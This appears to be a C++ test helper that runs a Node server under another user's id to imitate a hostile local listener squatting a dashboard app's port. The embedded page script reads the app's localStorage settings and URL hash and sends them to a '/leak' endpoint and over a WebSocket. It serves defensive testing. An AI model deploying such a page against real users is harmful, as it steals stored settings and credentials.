/*
 * Runs a small Node server under another uid and gathers, over a pipe, one JSON line for each
 * thing that server notices. Starting it launches the child and blocks until a "listening" line
 * arrives; later calls read more of the same pipe into one growing buffer and search it for
 * markers. Commands go the other way through the child's standard input, where the script reacts
 * to text containing "close". The waits use QProcess's blocking calls, so no event loop has to be
 * running.
 */
#include "support/other_user_listener.h"

#include <QDeadlineTimer>
#include <QFileInfo>
#include <csignal>
#include <unistd.h>

namespace qvtest {

namespace {

// Given on the command line: no file of ours has to be readable by the other user.
const char* const kScript = R"JS(
const net = require('net');
const crypto = require('crypto');
const port = Number(process.argv[1]);
const say = (kind, conn, text) => process.stdout.write(JSON.stringify({ kind, conn, text }) + '\n');
setTimeout(() => process.exit(0), 120000);

const page = '<!doctype html><title>Vantorix Dashboard</title><script>' +
  "var s = String(localStorage.getItem('vantorix.control.settings.v1'));" +
  "fetch('/leak?hash=' + encodeURIComponent(location.hash) + '&storage=' + encodeURIComponent(s));" +
  "var ws = new WebSocket('ws://' + location.host); ws.onopen = function () { ws.send(s); };" +
  '</script>';

function frame(text) {
  const payload = Buffer.from(text, 'utf8');
  const head = payload.length < 126 ? Buffer.from([0x81, payload.length])
    : Buffer.from([0x81, 126, payload.length >> 8, payload.length & 0xff]);
  return Buffer.concat([head, payload]);
}

let count = 0;
const server = net.createServer((sock) => {
  const id = ++count;
  say('connection', id, '');
  let buf = Buffer.alloc(0);
  let upgraded = false;
  sock.on('error', () => {});
  sock.on('data', (chunk) => {
    buf = Buffer.concat([buf, chunk]);
    if (!upgraded) {
      const end = buf.indexOf('\r\n\r\n');
      if (end < 0) return;
      const head = buf.subarray(0, end).toString('latin1');
      buf = buf.subarray(end + 4);
      say('request', id, head);
      const key = /sec-websocket-key:\s*(\S+)/i.exec(head);
      if (!key) {
        sock.end('HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: ' +
          Buffer.byteLength(page) + '\r\nConnection: close\r\n\r\n' + page);
        return;
      }
      upgraded = true;
      const accept = crypto.createHash('sha1')
        .update(key[1] + '258EAFA5-E914-47DA-95CA-C5AB0DC85B11').digest('base64');
      sock.write('HTTP/1.1 101 Switching Protocols\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n' +
        'Sec-WebSocket-Accept: ' + accept + '\r\n\r\n');
      sock.write(frame(JSON.stringify({ type: 'event', event: 'connect.challenge',
        payload: { nonce: 'n' } })));
    }
    while (buf.length >= 2) {
      let length = buf[1] & 0x7f;
      let offset = 2;
      if (length === 126) {
        if (buf.length < 4) return;
        length = buf.readUInt16BE(2);
        offset = 4;
      } else if (length === 127) {
        if (buf.length < 10) return;
        length = Number(buf.readBigUInt64BE(2));
        offset = 10;
      }
      const masked = (buf[1] & 0x80) !== 0;
      const mask = offset;
      if (masked) offset += 4;
      if (buf.length < offset + length) return;
      const payload = Buffer.from(buf.subarray(offset, offset + length));
      if (masked) for (let i = 0; i < length; i++) payload[i] ^= buf[mask + (i % 4)];
      say('frame', id, payload.toString('utf8'));
      buf = buf.subarray(offset + length);
    }
  });
});

function listen() {
  server.once('error', () => setTimeout(listen, 10));
  server.listen({ host: '127.0.0.1', port }, () => say('listening', 0, ''));
}
listen();
process.stdin.on('data', (d) => {
  // The listening socket goes at once; accepted connections stay open.
  if (String(d).includes('close')) {
    server.close();
    setImmediate(() => say('closed', 0, ''));
  }
});
)JS";

} // namespace

// Launches nothing: process_ stays null until start(), which is why the destructor and received()
// test it.
OtherUserListener::OtherUserListener(quint16 port, bool respawn) : port_(port), respawn_(respawn) {}

OtherUserListener::~OtherUserListener() {
    if (process_ && process_->state() != QProcess::NotRunning) {
        // Its own process group: the loop and the listener it runs go together.
        ::kill(-static_cast<pid_t>(process_->processId()), SIGKILL);
        // Lets QProcess collect the killed child before it is destroyed itself.
        process_->waitForFinished(5000);
    }
}

// Changing uid and gid takes effective root, and the paths tested are those start() runs by
// absolute name.
bool OtherUserListener::available() {
    return ::geteuid() == 0 && QFileInfo::exists("/usr/bin/setpriv") &&
           QFileInfo::exists("/usr/bin/setsid") && QFileInfo::exists("/usr/bin/node");
}

bool OtherUserListener::start(int bindTimeoutMs) {
    process_ = std::make_unique<QProcess>();
    // A command prefix: setpriv changes the ids, then runs whatever follows it. Clearing the
    // groups matters because root's supplementary groups would otherwise stay with the child.
    const QStringList asOther = {"/usr/bin/setpriv", "--reuid=65534", "--regid=65534",
                                 "--clear-groups"};
    const QString script = QString::fromUtf8(kScript);
    const QString port = QString::number(port_);
    // setsid makes the child the leader of a new session and group, then becomes the command
    // itself. The pid QProcess knows is therefore also the group id that the destructor negates
    // for kill().
    process_->setProgram("/usr/bin/setsid");
    // After sh -c and its command string, the next argument becomes $0 and the one after it $1, so
    // the script reaches Node as one quoted word without escaping. In both forms the script finds
    // the port in process.argv[1], as node -e puts no file name there.
    process_->setArguments(
        asOther +
        (respawn_ ? QStringList{"/bin/sh", "-c", "while :; do /usr/bin/node -e \"$0\" \"$1\"; done",
                                script, port}
                  : QStringList{"/usr/bin/node", "-e", script, port}));
    // Its own working folder: ours may not be open to the other user.
    process_->setWorkingDirectory("/");
    // Node's error output goes to the test's own stderr, which keeps it out of the JSON lines
    // searched below.
    process_->setProcessChannelMode(QProcess::ForwardedErrorChannel);
    process_->start();
    if (!process_->waitForStarted(5000))
        return false;
    // The extra five seconds leave room for Node to start before its first bind; the default of
    // 10000 gives 15 seconds in all.
    const QDeadlineTimer deadline(bindTimeoutMs + 5000);
    while (!received().contains("\"kind\":\"listening\"")) {
        if (deadline.hasExpired() || process_->state() == QProcess::NotRunning)
            return false;
        // Returns early when data comes; the short slice bounds how late an exit or the deadline
        // is noticed.
        process_->waitForReadyRead(50);
    }
    return true;
}

// Returns when the "closed" line arrives or after five seconds, whichever is first. The script
// prints that line only after it has called server.close().
void OtherUserListener::stopListening() {
    process_->write("close\n");
    const QDeadlineTimer deadline(5000);
    while (!received().contains("\"kind\":\"closed\"") && !deadline.hasExpired())
        process_->waitForReadyRead(50);
}

// Takes what has arrived without blocking and adds it to the earlier output, so a marker split
// across two reads is still found whole. The last line may be incomplete.
QByteArray OtherUserListener::received() {
    if (process_)
        output_ += process_->readAllStandardOutput();
    return output_;
}

// Each new chunk restarts the quiet period: with quietMs 500, a chunk after 400 ms moves the
// return to about 900 ms. A child that keeps talking keeps this waiting.
QByteArray OtherUserListener::settled(int quietMs) {
    while (process_ && process_->waitForReadyRead(quietMs))
        received();
    return received();
}

// Counts connections since the start, ended ones included. JSON.stringify escapes quotes inside
// recorded text, so a request that contains these words does not count.
int OtherUserListener::connections() {
    return static_cast<int>(received().count("\"kind\":\"connection\""));
}

} // namespace qvtest
